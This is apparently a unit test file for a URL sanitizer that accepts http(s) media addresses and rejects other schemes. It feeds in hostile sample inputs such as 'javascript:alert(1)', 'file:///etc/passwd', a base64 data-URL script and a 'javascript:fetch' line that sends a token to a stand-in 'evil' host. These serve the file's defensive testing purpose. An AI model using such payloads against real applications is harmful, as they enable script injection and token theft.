import { printedLines } from '../logging/print_test_support';
import { serverMediaUrl, serverMediaUrlOfResource, serverMediaUrlOrAsset } from './server_media_url';

const lines = printedLines();

describe('serverMediaUrl', () => {
  it.each<[string, string, string, string | null]>([
    ['https address', 'https://cdn.example/v.mp4?sig=1', 'https://cdn.example/v.mp4?sig=1', null],
    ['http address with blanks, kept as given', ' http://cdn/a.jpg ', ' http://cdn/a.jpg ', null],
    ['upper-case scheme: letter case counts', 'HTTPS://cdn/a.jpg', '', 'scheme HTTPS'],
    ['empty', '', '', null],
    ['blanks', '   ', '   ', null],
    ['javascript', 'javascript:alert(1)', '', 'scheme javascript'],
    ['javascript in mixed case with a leading blank', ' JavaScript:alert(1)', '', 'scheme javascript'],
    ['data', 'data:text/html;base64,PHNjcmlwdD4=', '', 'scheme data'],
    ['file', 'file:///etc/passwd', '', 'scheme file'],
    ['blob', 'blob:https://cdn/1', '', 'scheme blob'],
    ['relative path', 'roles/1/a.jpg', '', 'no scheme'],
    ['https without a host', 'https:///a.jpg', '', 'no host'],
    ['a packaged asset path', 'assets/videos/x.mp4', '', 'no scheme'],
  ])('%s', (_name, given, kept, reason) => {
    expect(serverMediaUrl(given, 'role.avatarUrl')).toBe(kept);
    expect(lines).toEqual(reason === null ? [] : [`[media_url] role.avatarUrl refused: ${reason}`]);
  });

  it('never writes the refused address into the log', () => {
    serverMediaUrl('javascript:fetch("https://evil/?t="+token)', 'f');
    expect(lines.join('\n')).not.toContain('evil');
  });
});

describe('serverMediaUrlOrAsset', () => {
  it('keeps packaged asset paths and refuses what serverMediaUrl refuses', () => {
    expect(serverMediaUrlOrAsset('assets/videos/default_home_video_deziza.mp4', 'v')).toBe('assets/videos/default_home_video_deziza.mp4');
    expect(serverMediaUrlOrAsset(' asset:assets/images/user-avatar.webp', 'v')).toBe(' asset:assets/images/user-avatar.webp');
    expect(serverMediaUrlOrAsset('https://cdn/v.mp4', 'v')).toBe('https://cdn/v.mp4');
    expect(serverMediaUrlOrAsset('javascript:alert(1)', 'v')).toBe('');
    expect(lines).toEqual(['[media_url] v refused: scheme javascript']);
  });

  it.each(['xassets/a.png', 'images/asset:a.png', 'cdn/assets/a.png'])('keeps only a text starting with "assets/" or "asset:": %p is refused', (text) => {
    expect(serverMediaUrlOrAsset(text, 'v')).toBe('');
    expect(lines).toEqual(['[media_url] v refused: no scheme']);
  });
});

describe('serverMediaUrlOfResource', () => {
  it.each<[string, unknown, string | undefined, string | null]>([
    ['an object with an https url, trimmed', { url: ' https://cdn/c.webp ' }, 'https://cdn/c.webp', null],
    ['the address itself', ' http://cdn/v.mp4', 'http://cdn/v.mp4', null],
    ['https without a host, which a prefix test takes', { url: 'https:///x' }, undefined, 'no host'],
    ['a scheme in capitals', 'HTTPS://cdn/c.webp', undefined, 'scheme HTTPS'],
    ['a file address', { url: 'file:///sdcard/v.mp4' }, undefined, 'scheme file'],
    ['an object without url', { uri: 'https://cdn/c.webp' }, undefined, null],
    ['a number', 7, undefined, 'no scheme'],
    ['null', null, undefined, null],
  ])('%s', (_name, value, url, reason) => {
    expect(serverMediaUrlOfResource(value, 'episode.cover')).toBe(url);
    expect(lines).toEqual(reason === null ? [] : [`[media_url] episode.cover refused: ${reason}`]);
  });
});
